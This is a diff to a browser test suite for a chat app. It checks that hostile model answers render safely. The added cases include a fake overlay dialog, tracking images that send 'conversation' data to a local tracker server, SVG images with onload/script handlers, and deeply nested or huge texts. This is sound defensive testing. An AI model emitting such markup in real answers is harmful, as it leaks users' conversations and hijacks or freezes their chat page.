@@ -1,5 +1,7 @@
 // Model output is untrusted: known Markdown and HTML injection payloads, streamed into the real chat
 // page, must neither run script nor move the window anywhere.
+import http from 'node:http'
+import type { AddressInfo } from 'node:net'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import type { Page } from 'playwright-core'
 import { launchApp, type TestApp } from '../support/app'
@@ -45,11 +47,39 @@ const PAYLOADS: Array<[string, string]> = [
   ['target self link', `<a href="https://example.com/self" target="_self">同窗口</a>`],
 ]
 
+/** A hostile server on 127.0.0.1 that an answer's pictures would call home to; it counts every request. */
+let tracker: http.Server
+const trackerHits: string[] = []
+let trackerUrl = ''
+
+// Answers built to hurt the page rather than to run script: a fake app dialog, pictures that call
+// home or carry an SVG, and texts that push the renderer past its limits.
+const svgWithScript = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="${hit(40)}"><script>${hit(41)}</script></svg>`).toString('base64')
+const HOSTILE = (): Array<[string, string]> => [
+  [
+    'fake app dialog',
+    `<div class="confirm-layer chat-layer" id="app" popover="manual" style="position:fixed;inset:0;z-index:99999"><div class="confirm-box" style="position:fixed;inset:0">确认删除全部对话？<a href="https://example.com/ok">确定</a></div></div>
+
+<span class="composer-input" name="x">假输入框</span>`,
+  ],
+  ['tracking image', `看图：![统计](${trackerUrl}/pixel.png?conversation=机密内容) <img src="${trackerUrl}/img.gif?q=1" alt="图">`],
+  ['SVG data image', `![矢量](data:image/svg+xml;base64,${svgWithScript}) <img src="data:image/svg+xml,<svg onload='${hit(42)}'/>">`],
+  ['10k nesting', '> '.repeat(10_000) + '最深处的文字'],
+  ['1 MB line', 'x'.repeat(1024 * 1024) + ' 行尾'],
+  ['3,000-deep list', '- '.repeat(3000) + '最里层的列表项'],
+]
+
 let app: TestApp
 let mock: MockLlm
 let page: Page
 
 beforeAll(async () => {
+  tracker = http.createServer((req, res) => {
+    trackerHits.push(req.url ?? '')
+    res.writeHead(200, { 'Content-Type': 'image/gif' }).end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'))
+  })
+  await new Promise<void>((resolve) => tracker.listen(0, '127.0.0.1', resolve))
+  trackerUrl = `http://127.0.0.1:${(tracker.address() as AddressInfo).port}`
   mock = await startMockLlm()
   app = await launchApp({ env: { MOPALU_DEEPSEEK_BASE_URL: `http://127.0.0.1:${mock.port}`, DEEPSEEK_API_KEY: 'test' } })
   page = await app.page('/chat')
@@ -58,6 +88,7 @@ beforeAll(async () => {
 afterAll(async () => {
   await app?.close()
   await mock?.close()
+  await new Promise((r) => tracker?.close(r))
 })
 
 /** Active content left in the last answer: elements and attributes that could run script or load a page. */
@@ -112,6 +143,92 @@ describe('injection payloads in model answers', () => {
     await page.locator('.msg-scroll').evaluate((el) => (el.scrollTop = el.scrollHeight))
     expect(await page.locator('.msg-row.from-ai').last().locator('.markdown a', { hasText: '同窗口' }).getAttribute('target')).toBe('_blank')
   })
+
+  it.each(HOSTILE().map(([name]) => [name]))('%s: runs nothing, covers nothing, no long freeze, the page alive and the answer shown', async (name) => {
+    const payload = HOSTILE().find(([n]) => n === name)![1]
+    // the longest task while the answer streams in, and again while it is shown from storage
+    const watchTasks = () =>
+      page.evaluate(() => {
+        const w = window as any
+        w.__longest = 0
+        w.__longTasks?.disconnect()
+        w.__longTasks = new PerformanceObserver((list) => {
+          for (const entry of list.getEntries()) w.__longest = Math.max(w.__longest, entry.duration)
+        })
+        w.__longTasks.observe({ type: 'longtask', buffered: true })
+      })
+    // a conversation of its own (a fresh window opens a new one), named after the case
+    await page.reload()
+    await page.locator('.msg-scroll').waitFor()
+    await watchTasks()
+    // streamed in pieces of 64 K characters at most, as the core sends them
+    const pieces = (`${name}：\n\n${payload}\n\n结束`.match(/[\s\S]{1,65536}/g) ?? []).map((c) => ({ content: c }))
+    mock.queue(streamReply(pieces, { split: 'event', gapMs: 2 }))
+    await page.fill('.composer-input', name)
+    await page.press('.composer-input', 'Enter')
+    await page.locator('.send-btn:not(.stop)').waitFor({ timeout: 60_000 })
+    await page.waitForTimeout(200)
+    const streamedLongest = await page.evaluate(() => (window as any).__longest as number)
+    // shown again from storage, as when the conversation is reopened
+    await page.reload()
+    await watchTasks()
+    await page.locator('.conv-item', { hasText: name }).first().click()
+    await page.locator('.msg-row.from-ai').last().waitFor()
+    await page.waitForTimeout(500)
+    const seen = await page.evaluate(() => {
+      const composer = document.querySelector('.composer-input') as HTMLElement
+      const box = composer.getBoundingClientRect()
+      const atCentre = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
+      const rows = document.querySelectorAll('.msg-row.from-ai .markdown')
+      const last = rows[rows.length - 1] as HTMLElement | undefined
+      const lastBox = last?.getBoundingClientRect()
+      const escaped = last ? [...last.querySelectorAll('*')].filter((el) => {
+        const r = el.getBoundingClientRect()
+        return r.width > 0 && (r.left < lastBox!.left - 1 || r.top < lastBox!.top - 1 || r.right > lastBox!.right + 1 || r.bottom > lastBox!.bottom + 1)
+      }).length : -1
+      return {
+        composerFree: atCentre === composer || composer.contains(atCentre),
+        text: (last?.textContent ?? '').trim().slice(0, 40),
+        classes: last ? [...last.querySelectorAll('[class]')].map((el) => el.getAttribute('class')).filter((c) => !/^(md-|hljs|language-)/.test(c ?? '')) : [],
+        attrs: last ? [...last.querySelectorAll('[id], [style], [popover], [name]')].length : -1,
+        images: last ? [...last.querySelectorAll('img')].map((img) => img.getAttribute('src') ?? '') : [],
+        holds: last ? last.querySelectorAll('.md-img-hold').length : 0,
+        escaped,
+        pwned: (window as any).__pwned ?? null,
+        longest: (window as any).__longest,
+      }
+    })
+    expect(seen.pwned).toBeNull()
+    expect(seen.composerFree).toBe(true)
+    expect(seen.text).not.toBe('')
+    expect(seen.classes).toEqual([])
+    expect(seen.attrs).toBe(0)
+    expect(seen.escaped).toBe(0)
+    // a frozen page would show long tasks of many seconds; the benchmark holds the real goal
+    expect(Math.max(streamedLongest, seen.longest)).toBeLessThan(3000)
+    // no picture reaches the network, and none is an SVG
+    expect(seen.images.filter((src) => src && !/^data:image\/(png|jpe?g|gif|webp)/.test(src))).toEqual([])
+    expect(trackerHits).toEqual([])
+    if (name === 'tracking image') {
+      expect(seen.holds).toBe(2)
+      // the user allows this message's pictures: they load, and only then
+      await page.locator('.msg-row.from-ai').last().locator('.md-img-hold').first().click()
+      await expect.poll(() => trackerHits.length).toBe(2)
+      expect(trackerHits.every((u) => u.startsWith('/pixel.png') || u.startsWith('/img.gif'))).toBe(true)
+      trackerHits.length = 0
+      // with the settings switch on (page storage shared by the windows) they load without asking
+      await page.evaluate(() => localStorage.setItem('mopalu_remote_images', '1'))
+      await page.reload()
+      await page.locator('.conv-item', { hasText: name }).first().click()
+      await expect.poll(() => trackerHits.length).toBeGreaterThan(0)
+      expect(await page.locator('.msg-row.from-ai').last().locator('.md-img-hold').count()).toBe(0)
+      await page.evaluate(() => localStorage.removeItem('mopalu_remote_images'))
+      trackerHits.length = 0
+    }
+    // the page still answers and still sends
+    expect(await page.evaluate(() => 1 + 1)).toBe(2)
+    expect(await page.locator('.composer-input').isEditable()).toBe(true)
+  }, 120_000)
 
   it('text that only looks like markup is shown as text', async () => {
     mock.queue(streamReply([{ content: `&lt;script&gt;alert(1)&lt;/script&gt; 和 \`<b>粗</b>\`` }]))
